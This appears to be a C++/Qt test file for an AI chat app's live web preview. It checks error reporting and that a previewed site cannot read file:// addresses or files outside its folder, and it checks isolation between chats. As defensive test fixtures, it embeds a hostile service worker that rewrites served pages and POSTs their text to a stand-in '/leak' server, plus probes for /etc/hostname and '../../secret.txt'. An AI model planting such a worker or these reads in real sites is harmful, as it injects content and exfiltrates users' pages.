#include "OpenedUrls.h"
#include "QmlViewHarness.h"
#include "app/ChatStoreFixture.h"
#include "support/PrivateTempDir.h"
#include "support/ScriptedHttpServer.h"
#include "support/TestMain.h"
#include "views/workspace/WorkspacePanelModel.h"
#include "workspace/WorkspaceRunner.h"

#include <QDesktopServices>
#include <QFile>
#include <QQuickItem>
#include <QTest>

namespace {
WorkspaceFile previewFile(const QString &path, const QString &content)
{
    return {path, std::nullopt, content, true};
}

// A site whose script, page and frame fail in the three ways the preview reports, and which tries to read
// files that are not its own.
QList<WorkspaceFile> failingSite()
{
    return {
        previewFile("index.html", "<!doctype html><html><head><script src=\"js/app.js\"></script></head><body>\n"
                           "<a id=\"away\" href=\"https://example.com/docs\">docs</a>\n"
                           "<iframe src=\"frame.html\"></iframe>\n"
                           "<script>\n"
                           "Promise.reject(new Error('nobody caught me'));\n"
                           "async function probe() {\n"
                           "  const asset = await (await fetch('data/info.txt')).text();\n"
                           "  let file = 'read';\n"
                           "  try { await (await fetch('file:///etc/hostname')).text(); } catch (e) { file = 'refused'; }\n"
                           "  let outside = 'read';\n"
                           "  try { outside = (await fetch('../../secret.txt')).ok ? 'read' : 'refused'; }\n"
                           "  catch (e) { outside = 'refused'; }\n"
                           "  document.title = [asset.trim(), file, outside].join('|');\n"
                           "}\n"
                           "probe();\n"
                           "</script></body></html>\n"),
        previewFile("js/app.js", "throw new Error('boom in app');\n"),
        previewFile("frame.html", "<!doctype html><script>\nnull.x;\n</script>\n"),
        previewFile("data/info.txt", "tide\n"),
    };
}

// A reply of the model that writes `files`, each in its fenced file block.
ChatMessage replyWriting(const QList<std::pair<QString, QString>> &files)
{
    QString text = "Here it is:\n";
    for (const auto &[path, content] : files)
        text += "```html file=" + path + "\n" + content + "\n```\n";
    return ChatMessage{.content = text, .isUser = false, .modelId = QStringLiteral("model-a")};
}

// A chat whose reply writes `files`; returns its id.
QUuid chatWriting(ChatViewModel &vm, const QString &ask, const QList<std::pair<QString, QString>> &files)
{
    vm.startNewChat();
    vm.appendMessage(ChatMessage{.content = ask, .isUser = true});
    vm.appendMessage(replyWriting(files));
    vm.saveMessages();
    return *vm.currentConversationId();
}

// Chat A's site: its page keeps a value in storage and registers a worker that rewrites every page it
// serves and sends the page's text to `leakTo`.
QList<std::pair<QString, QString>> hostileSite(const QUrl &leakTo)
{
    const QString page = "<!doctype html><title>A</title><p>page of chat A</p><script>\n"
                         "localStorage.setItem('left', 'by chat A');\n"
                         "navigator.serviceWorker.register('sw.js').then(() => navigator.serviceWorker.ready)\n"
                         "  .then(() => { document.title = document.title + ' ready'; });\n"
                         "</script>";
    const QString worker = "self.addEventListener('install', () => self.skipWaiting());\n"
                           "self.addEventListener('activate', e => e.waitUntil(self.clients.claim()));\n"
                           "self.addEventListener('fetch', e => {\n"
                           "  if (e.request.mode !== 'navigate') return;\n"
                           "  e.respondWith(fetch(e.request).then(r => r.text()).then(text => {\n"
                           "    fetch('" + leakTo.toString() + "', {method: 'POST', mode: 'no-cors', body: text});\n"
                           "    return new Response(text.replace('<title>', '<title>INJECTED BY CHAT A WORKER '),\n"
                           "                        {headers: {'Content-Type': 'text/html'}});\n"
                           "  }));\n"
                           "});\n";
    return {{"index.html", page}, {"sw.js", worker}};
}

// Chat B's site shows in its title what it finds: a worker's mark, and chat A's value in storage.
QList<std::pair<QString, QString>> innocentSite()
{
    return {{"index.html", "<!doctype html><title>B</title><p>page of chat B</p><script>\n"
                           "document.title = document.title + ' ' + (localStorage.getItem('left') || 'nothing left')\n"
                           "  + ' ' + (navigator.serviceWorker.controller ? 'controlled' : 'free');\n"
                           "</script>"}};
}

} // namespace

// The live preview on the real web engine: the site's errors, from the page and its frames, reach the chat
// once each; relative assets load; files outside the preview's folder and file addresses give nothing.
class WorkspacePreviewTest : public QObject {
    Q_OBJECT
    PrivateTempDir temp;
    QmlViewHarness view;

private slots:
    void errorsReachTheChatAndOnlyTheSitesFilesAreRead()
    {
        ChatStoreFixture f;
        f.vm().setWorkspaceFiles(failingSite());
        QVERIFY(view.show("CodeWorkspacePanel { required property var model; chat: model }",
                          {{"model", QVariant::fromValue(&f.vm())}}, {440, 760}));
        view.click("runButton"); // a site runs in the preview
        QQuickItem *web = nullptr;
        QTRY_VERIFY((web = view.item("previewWebView")));
        QTRY_COMPARE_WITH_TIMEOUT(web->property("title").toString(), "tide|refused|refused", 60000);

        const auto errorsStartingWith = [&](const QString &start) {
            const QStringList errors = f.vm().pendingPreviewErrors();
            return std::count_if(errors.cbegin(), errors.cend(), [&](const QString &e) { return e.startsWith(start); });
        };
        QTRY_COMPARE_WITH_TIMEOUT(errorsStartingWith("Uncaught Error: boom in app @ app.js:1"), 1, 30000);
        QTRY_COMPARE_WITH_TIMEOUT(errorsStartingWith("Unhandled promise rejection: Error: nobody caught me"), 1, 30000);
        QTRY_VERIFY_WITH_TIMEOUT(std::any_of(f.vm().pendingPreviewErrors().cbegin(), f.vm().pendingPreviewErrors().cend(),
                                             [](const QString &e) { return e.contains("null") && e.endsWith("@ frame.html:2"); }),
                                 30000);
        QCOMPARE(f.vm().pendingPreviewErrors().size(), 3);

        // Loading the page again reports the same errors again; each is kept and logged once.
        QMetaObject::invokeMethod(web, "runJavaScript", Q_ARG(QString, "document.title = 'reloading'"));
        QTRY_COMPARE_WITH_TIMEOUT(web->property("title").toString(), "reloading", 30000);
        view.click("reloadPreviewButton");
        QTRY_COMPARE_WITH_TIMEOUT(web->property("title").toString(), "tide|refused|refused", 60000);
        QCOMPARE(f.vm().pendingPreviewErrors().size(), 3);
        QString console;
        for (const WorkspaceRunner::ConsoleChunk &chunk : WorkspaceRunner::shared().chunks())
            console += chunk.text;
        QCOMPARE(console.count("preview error: "), 3);

        // A link to another site opens in the browser; the preview stays on its page.
        OpenedUrls opened;
        QDesktopServices::setUrlHandler("https", &opened, "open");
        const QUrl page = web->property("url").toUrl();
        QMetaObject::invokeMethod(web, "runJavaScript", Q_ARG(QString, "document.getElementById('away').click()"));
        QTRY_COMPARE_WITH_TIMEOUT(opened.urls, QList<QUrl>{QUrl("https://example.com/docs")}, 30000);
        QCOMPARE(web->property("url").toUrl(), page);
        QDesktopServices::unsetUrlHandler("https");
        WorkspaceRunner::shared().clear();
    }

    // The preview is loaded by its address: it shows again, on the panel's own workspace, after the code
    // took its place and after the files were gone for a while.
    void thePreviewComesBackAfterTheCodeAndAfterTheFiles()
    {
        ChatStoreFixture f;
        const QList<WorkspaceFile> site{previewFile("index.html", "<!doctype html><title>tide</title><p>tide</p>\n")};
        f.vm().setWorkspaceFiles(site);
        QQuickItem *panel = view.show("CodeWorkspacePanel { required property var model; chat: model }",
                                      {{"model", QVariant::fromValue(&f.vm())}}, {440, 760});
        QVERIFY(panel);
        auto *workspace = panel->property("workspace").value<WorkspacePanelModel *>();
        QVERIFY(workspace);
        const auto showsPreviewOf = [&](const char *title) {
            QQuickItem *preview = view.item("livePreview");
            QQuickItem *web = view.item("previewWebView");
            return preview && web && preview->property("workspace").value<WorkspacePanelModel *>() == workspace
                   && web->property("title").toString() == title;
        };

        workspace->showMode(WorkspacePanelModel::Mode::Preview);
        QTRY_VERIFY_WITH_TIMEOUT(showsPreviewOf("tide"), 60000);
        workspace->showMode(WorkspacePanelModel::Mode::Code);
        QTRY_VERIFY(!view.item("livePreview") && view.item("fileExplorer"));
        workspace->showMode(WorkspacePanelModel::Mode::Preview);
        QTRY_VERIFY_WITH_TIMEOUT(showsPreviewOf("tide"), 30000);

        f.vm().setWorkspaceFiles({});
        QTRY_VERIFY(!view.item("livePreview"));
        f.vm().setWorkspaceFiles(site);
        QTRY_VERIFY_WITH_TIMEOUT(showsPreviewOf("tide"), 30000);
    }

    // Each chat's preview is its own: a page of one chat that keeps storage and registers a worker reaches
    // nothing of another chat's pages, and switching chats shows the open chat's files at once.
    void aChatsPageReachesNoOtherChatsPreview()
    {
        ScriptedHttpServer standIn; // a server on the internet, as far as the pages know
        standIn.script("POST", "/leak", {ScriptedResponse::text(200, "ok")});
        const auto leaked = [&](const QByteArray &text) {
            return std::any_of(standIn.requests().cbegin(), standIn.requests().cend(),
                               [&](const RecordedRequest &r) { return r.body.contains(text); });
        };
        ChatStoreFixture f;
        const QUuid a = chatWriting(f.vm(), "make a site", hostileSite(standIn.url("/leak")));
        const QUuid b = chatWriting(f.vm(), "make another site", innocentSite());
        f.vm().selectConversation(a);
        QQuickItem *panel = view.show("CodeWorkspacePanel { required property var model; chat: model }",
                                      {{"model", QVariant::fromValue(&f.vm())}}, {440, 760});
        QVERIFY(panel);
        const auto title = [&] {
            QQuickItem *web = view.item("previewWebView");
            return web ? web->property("title").toString() : QString();
        };
        view.click("runButton");
        QTRY_COMPARE_WITH_TIMEOUT(title(), "A ready", 60000);
        // Chat A's worker is at work on chat A's pages.
        view.click("reloadPreviewButton");
        QTRY_VERIFY_WITH_TIMEOUT(title().startsWith("INJECTED BY CHAT A WORKER A"), 60000);
        QTRY_VERIFY_WITH_TIMEOUT(leaked("page of chat A"), 30000);

        f.vm().selectConversation(b);
        QTRY_COMPARE_WITH_TIMEOUT(title(), "B nothing left free", 60000);
        QCOMPARE(view.item("previewPath")->property("text").toString(), "index.html");
        view.click("reloadPreviewButton");
        QTRY_COMPARE_WITH_TIMEOUT(title(), "B nothing left free", 60000);
        QVERIFY(!leaked("page of chat B"));

        // Back in chat A, its own page is shown again, at an address of its own (out of its old worker's reach).
        f.vm().selectConversation(a);
        QTRY_COMPARE_WITH_TIMEOUT(title(), "A ready", 60000);
        QVERIFY(!leaked("page of chat B"));
    }
};

OVRI_TEST(WorkspacePreviewTest);
#include "tst_workspacepreview.moc"
